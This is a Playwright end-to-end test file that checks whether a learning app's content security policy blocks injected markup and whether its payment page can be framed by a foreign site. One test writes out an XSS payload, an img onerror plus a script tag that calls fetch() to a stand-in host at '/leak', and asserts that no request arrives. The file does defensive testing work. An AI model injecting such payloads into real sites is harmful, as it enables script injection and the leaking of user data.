import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import { expect, test } from './fixtures';
import type { Page, Request } from '@playwright/test';
import { openAsStudent, openBySearch, resetServer, shown } from './helpers';
import { e2eOrigin, e2ePaymentOrigin, e2ePort } from './ports';

// What the content policies and the stand-in's headers keep out: markup from
// the server that tries to reach a host, and a foreign site that frames the
// app or its payment page. Each test closes its page before it takes the
// refusals it provoked off the list, so that none arrives after.

test.beforeEach(({ request }) => resetServer(request));

/** The stand-in under another name: a host that no script of the app's pages may reach. */
const elsewhere = `http://127.0.0.1:${e2ePort}`;

/** Every request of the test's pages and frames to `elsewhere`. */
function watchLeaks(page: Page): string[] {
  const leaks: string[] = [];
  page.context().on('request', (request: Request) => {
    if (request.url().startsWith(elsewhere)) leaks.push(request.url());
  });
  return leaks;
}

test('a question whose markup tries to send a request reaches no host', async ({
  page,
  policyViolations,
}) => {
  const leaks = watchLeaks(page);
  const hostile = `<img src=x onerror="fetch('${elsewhere}/leak')"><script>fetch('${elsewhere}/leak2')</script>`;
  await page.route('**/api/TestQuestions?**', async (route) => {
    const questions = (await (await route.fetch()).json()) as { title: string }[];
    questions[0].title = `<p>Which is larger? ${hostile}</p>`;
    await route.fulfill({ json: questions });
  });
  await openAsStudent(page);
  await openBySearch(page, 'geometry practice', 'search-row-prd12');
  await shown(page.getByTestId('bar-SUBSCRIBE')).click();
  await shown(page.getByTestId('bar-START')).click();
  const question = page.frameLocator('iframe[title="question-view"]');
  await expect(question.getByText('Which is larger?')).toBeVisible();
  // The same markup put into the app's own page fares no better.
  await page.evaluate((markup) => document.body.insertAdjacentHTML('beforeend', markup), hostile);
  await page.clock.runFor(3000);

  await page.close();
  expect(leaks).toEqual([]);
  // In the question's page even the picture at the bare name "x" stays unloaded.
  expect(policyViolations).toEqual(
    expect.arrayContaining([
      `securitypolicyviolation: img-src refused ${e2eOrigin}/x in about`,
      'securitypolicyviolation: script-src-attr refused inline in about',
      'securitypolicyviolation: script-src-elem refused inline in about',
      `securitypolicyviolation: script-src-attr refused inline in ${e2eOrigin}/`,
    ]),
  );
  policyViolations.length = 0;
});

/** Serves one page from a site of its own on this machine, on a free port, and gives its address. */
async function foreignSite(html: string): Promise<{ url: string; close: () => Promise<void> }> {
  const server = createServer((_req, res) =>
    res.writeHead(200, { 'Content-Type': 'text/html' }).end(html),
  );
  await new Promise<void>((done) => server.listen(0, '127.0.0.1', done));
  const { port } = server.address() as AddressInfo;
  return {
    url: `http://127.0.0.1:${port}/`,
    close: () => new Promise((done) => server.close(() => done())),
  };
}

test('a foreign site cannot frame the app or its payment page', async ({
  page,
  policyViolations,
}) => {
  const pay = `${e2ePaymentOrigin}/paymentProcess?credit=100&userId=usr1&transactionType=buyCredit`;
  const site = await foreignSite(
    `<iframe name="app" src="${e2eOrigin}/"></iframe><iframe name="pay" src="${pay}"></iframe>`,
  );
  try {
    await page.goto(site.url);
    for (const name of ['app', 'pay']) {
      // A refused frame shows the browser's own error page instead.
      await expect.poll(() => page.frame({ name })?.url()).toMatch(/^chrome-error:/);
    }
    await page.close();
    expect(policyViolations.filter((text) => text.includes('frame-ancestors'))).toHaveLength(2);
    policyViolations.length = 0;
  } finally {
    await site.close();
  }
});
